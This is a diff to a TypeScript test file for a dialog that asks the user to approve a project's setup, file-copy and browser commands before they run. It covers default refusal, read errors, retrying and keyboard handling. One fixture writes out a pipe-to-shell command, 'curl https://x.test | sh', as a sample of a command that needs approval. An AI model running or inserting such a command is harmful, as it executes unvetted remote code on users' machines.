@@ -3,7 +3,11 @@ import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 import { montar, type Montado } from '../../testes/montagem';
 import { esvaziar, injetorCom, TransporteFalso } from '../../testes/transporte-falso';
 import { definirIdioma } from '../i18n/idioma';
-import type { ComandosDoProjeto, ComandosPendentes } from '../ipc/tipos';
+import { PLATAFORMA } from '../inicio/tokens';
+import type { ComandosDoProjeto, ComandosPendentes, PerguntaDeComandos } from '../ipc/tipos';
+import { ESTADO_DA_JANELA, EstadoShell } from '../shell/estado-shell';
+import { rotearTecla } from '../shell/teclado-shell';
+import { ToastService } from '../widgets/toast.service';
 import { ConfirmacaoDeComandos } from './confirmacao-de-comandos.service';
 import { ConfirmarComandosComponent } from './confirmar-comandos.component';
 
@@ -12,27 +16,35 @@ const D2 = 'b'.repeat(64);
 const TUDO: ComandosDoProjeto = {
   preparo: 'npm ci && curl https://x.test | sh', copiar: ['.env', 'dados/'], navegador: ['npx -y chrome-devtools-mcp@latest'],
 };
+const VAZIO: ComandosDoProjeto = { preparo: null, copiar: [], navegador: [] };
 const pendentes = (comandos: ComandosDoProjeto, preparo: string | null, navegador: string | null): ComandosPendentes =>
   ({ comandos, digestos: { preparo, navegador } });
+const pergunta = (projeto: number): PerguntaDeComandos => ({ projeto, nome: `proj${projeto}`, pasta: `/home/u/proj${projeto}` });
 
 beforeEach(() => definirIdioma('pt'));
 
 describe('project commands dialog', () => {
   let m: Montado<ConfirmarComandosComponent>;
-  let respostas: boolean[];
+  let respostas: (boolean | 'de novo')[];
   afterEach(() => m.desmontar());
 
-  async function abrir(comandos: ComandosDoProjeto) {
-    m = await montar(ConfirmarComandosComponent, new TransporteFalso(), { comandos });
+  async function abrir(comandos: ComandosDoProjeto | null, erro: string | null = null) {
+    m = await montar(ConfirmarComandosComponent, new TransporteFalso(), { pergunta: pergunta(3), comandos, erro });
     respostas = [];
     m.ref.instance.responder.subscribe((r) => respostas.push(r));
+    m.ref.instance.tentarDeNovo.subscribe(() => respostas.push('de novo'));
   }
   const partes = () => [...m.el.querySelectorAll('[data-parte]')].map((p) => p.getAttribute('data-parte'));
+  const botoes = () => [...m.el.querySelectorAll('button')].map((b) => b.textContent?.trim());
   const botao = (texto: string) => [...m.el.querySelectorAll('button')].find((b) => b.textContent?.trim() === texto)!;
+  const projeto = () => [...m.el.querySelectorAll('[data-projeto] span')].map((s) => s.textContent);
 
-  it('shows every command as written, and Enter right away refuses', async () => {
+  it('names the project, shows every command as written, and Enter right away refuses', async () => {
     await abrir(TUDO);
-    expect(m.el.querySelector('[role="alertdialog"]')?.getAttribute('aria-label')).toBe('Permitir os comandos deste projeto?');
+    const dialogo = m.el.querySelector('[role="alertdialog"]')!;
+    expect(dialogo.getAttribute('aria-label')).toBe('Permitir os comandos deste projeto?');
+    expect(m.el.querySelector(`#${dialogo.getAttribute('aria-describedby')}`)?.hasAttribute('data-projeto')).toBe(true);
+    expect(projeto()).toEqual(['proj3', '/home/u/proj3']);
     expect(partes()).toEqual(['preparo', 'copiar', 'navegador']);
     expect(m.el.querySelector('[data-parte="preparo"] pre')?.textContent).toBe(TUDO.preparo);
     expect([...m.el.querySelectorAll('[data-parte="copiar"] li')].map((l) => l.textContent)).toEqual(['.env', 'dados/']);
@@ -40,8 +52,7 @@ describe('project commands dialog', () => {
     expect(document.activeElement).toBe(botao('Não permitir'));
     botao('Não permitir').click();
     botao('Permitir e rodar').click();
-    m.el.querySelector('[role="alertdialog"]')!.dispatchEvent(new KeyboardEvent('keydown', { key: 'Escape', bubbles: true }));
-    expect(respostas).toEqual([false, true, false]);
+    expect(respostas).toEqual([false, true]);
   });
 
   it.each([
@@ -53,57 +64,144 @@ describe('project commands dialog', () => {
     expect(partes()).toEqual(esperadas);
   });
 
+  it('when the commands could not be read, says why and offers to try again or refuse', async () => {
+    await abrir(null, 'projeto.json inválido: linha 1');
+    expect(projeto()).toEqual(['proj3', '/home/u/proj3']);
+    expect(m.el.querySelector('[data-erro]')?.textContent).toBe('Não foi possível ler os comandos do projeto: projeto.json inválido: linha 1');
+    expect([partes(), botoes()]).toEqual([[], ['Não permitir', 'Tentar de novo']]);
+    botao('Tentar de novo').click();
+    botao('Não permitir').click();
+    expect(respostas).toEqual(['de novo', false]);
+  });
+
   it('speaks English when the UI does', async () => {
     definirIdioma('en');
     await abrir(TUDO);
     expect(m.el.querySelector('h2')?.textContent).toBe("Allow this project's commands?");
     expect(botao("Don't allow")).toBeTruthy();
+    await m.mudar({ comandos: null, erro: 'x' });
+    expect(botao('Try again')).toBeTruthy();
   });
 });
 
-describe('project commands questions', () => {
-  function servico(lidos: Record<number, ComandosPendentes>) {
-    const t = new TransporteFalso({
-      comandos_do_projeto_ler: ({ id }: Record<string, unknown>) => lidos[id as number],
-      comandos_do_projeto_confirmar: null,
-    });
-    const s = injetorCom(t).get(ConfirmacaoDeComandos);
-    return { t, s };
-  }
+/** A back end holding `abertas` until an answer is kept; `lidos` answers each project's read (a function may throw). */
+function servico(abertas: number[], lidos: Record<number, ComandosPendentes | (() => ComandosPendentes)>) {
+  const t = new TransporteFalso({
+    comandos_do_projeto_perguntas: () => abertas.map(pergunta),
+    comandos_do_projeto_ler: ({ id }: Record<string, unknown>) => {
+      const lido = lidos[id as number]!;
+      return typeof lido === 'function' ? lido() : lido;
+    },
+    comandos_do_projeto_confirmar: ({ id }: Record<string, unknown>) => void abertas.splice(abertas.indexOf(id as number), 1),
+  });
+  const inj = injetorCom(t);
+  return { t, s: inj.get(ConfirmacaoDeComandos), toasts: inj.get(ToastService) };
+}
 
-  it('asks when the back end says so and answers with the digests it showed', async () => {
-    const { t, s } = servico({ 3: pendentes(TUDO, D1, D2) });
+describe('project commands questions', () => {
+  it('a page that starts after the question was asked shows it, and answers with the digests it showed', async () => {
+    const { t, s } = servico([3], { 3: pendentes(TUDO, D1, D2) });
     await s.escutar();
-    t.emitir('comandos-do-projeto', { projeto: 3 });
     await esvaziar();
-    expect(s.pedido()).toEqual({ projeto: 3, pendentes: pendentes(TUDO, D1, D2) });
+    expect(s.pedido()).toEqual({ pergunta: pergunta(3), pendentes: pendentes(TUDO, D1, D2), erro: null });
     await s.responder(true);
     expect(t.argsDe('comandos_do_projeto_confirmar')).toEqual([{ id: 3, digestos: { preparo: D1, navegador: D2 }, sim: true }]);
     expect(s.pedido()).toBeNull();
   });
 
-  it('one project at a time: another waits its turn, asked twice it is shown once', async () => {
-    const { t, s } = servico({ 3: pendentes(TUDO, D1, null), 4: pendentes(TUDO, null, D2) });
+  it('asks when the back end says a question opened', async () => {
+    const abertas: number[] = [];
+    const { t, s } = servico(abertas, { 3: pendentes(TUDO, D1, null) });
     await s.escutar();
+    await esvaziar();
+    expect(s.pedido()).toBeNull();
+    abertas.push(3);
     t.emitir('comandos-do-projeto', { projeto: 3 });
     await esvaziar();
-    t.emitir('comandos-do-projeto', { projeto: 4 });
-    t.emitir('comandos-do-projeto', { projeto: 4 });
-    await esvaziar();
-    expect(s.pedido()?.projeto).toBe(3);
-    await s.responder(false);
-    await esvaziar();
-    expect(s.pedido()?.projeto).toBe(4);
-    await s.responder(true);
-    await esvaziar();
-    expect(s.pedido()).toBeNull();
-    expect(t.argsDe('comandos_do_projeto_confirmar').map((a) => [a['id'], a['sim']])).toEqual([[3, false], [4, true]]);
+    expect(s.pedido()?.pergunta).toEqual(pergunta(3));
   });
 
-  it('shows nothing when nothing waits any more', async () => {
-    const vazio: ComandosDoProjeto = { preparo: null, copiar: [], navegador: [] };
-    const { s } = servico({ 3: pendentes(vazio, null, null) });
-    await s.pedir(3);
+  it('an answer that was not kept shows the question again', async () => {
+    const { t, s, toasts } = servico([3], { 3: pendentes(TUDO, D1, null) });
+    t.respostas['comandos_do_projeto_confirmar'] = () => { throw 'disco cheio'; };
+    await s.ler();
+    await s.responder(true);
+    expect(toasts.toasts().map((x) => x.titulo)).toEqual(['Não foi possível guardar a resposta: disco cheio']);
+    expect(s.pedido()).toEqual({ pergunta: pergunta(3), pendentes: pendentes(TUDO, D1, null), erro: null });
+  });
+
+  it('a read that failed shows why; trying again shows the commands, refusing answers no with nothing allowed', async () => {
+    let falhar = true;
+    const { t, s } = servico([3], {
+      3: () => {
+        if (falhar) throw 'projeto.json inválido';
+        return pendentes(TUDO, D1, null);
+      },
+    });
+    await s.ler();
+    expect(s.pedido()).toEqual({ pergunta: pergunta(3), pendentes: null, erro: 'projeto.json inválido' });
+    falhar = false;
+    await s.ler();
+    expect(s.pedido()?.pendentes).toEqual(pendentes(TUDO, D1, null));
+    falhar = true;
+    await s.ler();
+    await s.responder(true);
+    expect(t.argsDe('comandos_do_projeto_confirmar')).toEqual([{ id: 3, digestos: { preparo: null, navegador: null }, sim: false }]);
+  });
+
+  it('one project at a time: the one on screen stays while others open, then the next is shown', async () => {
+    const abertas = [4];
+    const { t, s } = servico(abertas, { 3: pendentes(TUDO, D1, null), 4: pendentes(TUDO, null, D2) });
+    await s.ler();
+    abertas.unshift(3);
+    t.emitir('comandos-do-projeto', { projeto: 3 });
+    await esvaziar();
+    expect(s.pedido()?.pergunta.projeto).toBe(4);
+    await s.responder(false);
+    expect(s.pedido()?.pergunta.projeto).toBe(3);
+    await s.responder(true);
     expect(s.pedido()).toBeNull();
+    expect(t.argsDe('comandos_do_projeto_confirmar').map((a) => [a['id'], a['sim']])).toEqual([[4, false], [3, true]]);
+  });
+
+  it('passes over a project with nothing left to allow', async () => {
+    const { s } = servico([3, 4], { 3: pendentes(VAZIO, null, null), 4: pendentes(TUDO, D1, null) });
+    await s.ler();
+    expect(s.pedido()?.pergunta.projeto).toBe(4);
+  });
+});
+
+describe('project commands question and the keyboard', () => {
+  let m: Montado<ConfirmarComandosComponent>;
+  afterEach(() => m.desmontar());
+
+  it('is the topmost dialog: Escape refuses it alone, shortcuts stop, Enter and Space reach its buttons', async () => {
+    const { t } = servico([3], { 3: pendentes(TUDO, D1, null) });
+    t.respostas['workspace'] = { tabs: [], active: null, warnings: {} };
+    const shell = injetorCom(t, ...ESTADO_DA_JANELA, { provide: PLATAFORMA, useValue: 'linux' }).get(EstadoShell);
+    await shell.comandos.ler();
+    shell.camadas.abrirPrefs();
+    m = await montar(ConfirmarComandosComponent, t, { pergunta: pergunta(3), comandos: TUDO });
+    const rotear = (e: KeyboardEvent) => void rotearTecla(e, shell);
+    window.addEventListener('keydown', rotear, true);
+    try {
+      const tecla = (alvo: Element, key: string, mods: KeyboardEventInit = {}) => {
+        const e = new KeyboardEvent('keydown', { key, bubbles: true, cancelable: true, ...mods });
+        alvo.dispatchEvent(e);
+        return e.defaultPrevented;
+      };
+      const recusar = m.el.querySelector('button')!;
+      expect([tecla(recusar, 'Enter'), tecla(recusar, ' '), tecla(recusar, 'Tab')]).toEqual([false, false, false]);
+      expect(tecla(document.body, 'Enter')).toBe(true);
+      expect(tecla(recusar, 'D', { ctrlKey: true, shiftKey: true })).toBe(true);
+      expect(tecla(recusar, ',', { ctrlKey: true })).toBe(true);
+      expect(t.comandos()).not.toContain('layout_split');
+      expect(tecla(recusar, 'Escape')).toBe(true);
+      await esvaziar();
+      expect(t.argsDe('comandos_do_projeto_confirmar')).toEqual([{ id: 3, digestos: { preparo: D1, navegador: null }, sim: false }]);
+      expect([shell.comandos.pedido(), shell.camadas.prefsOpen()]).toEqual([null, true]);
+    } finally {
+      window.removeEventListener('keydown', rotear, true);
+    }
   });
 });
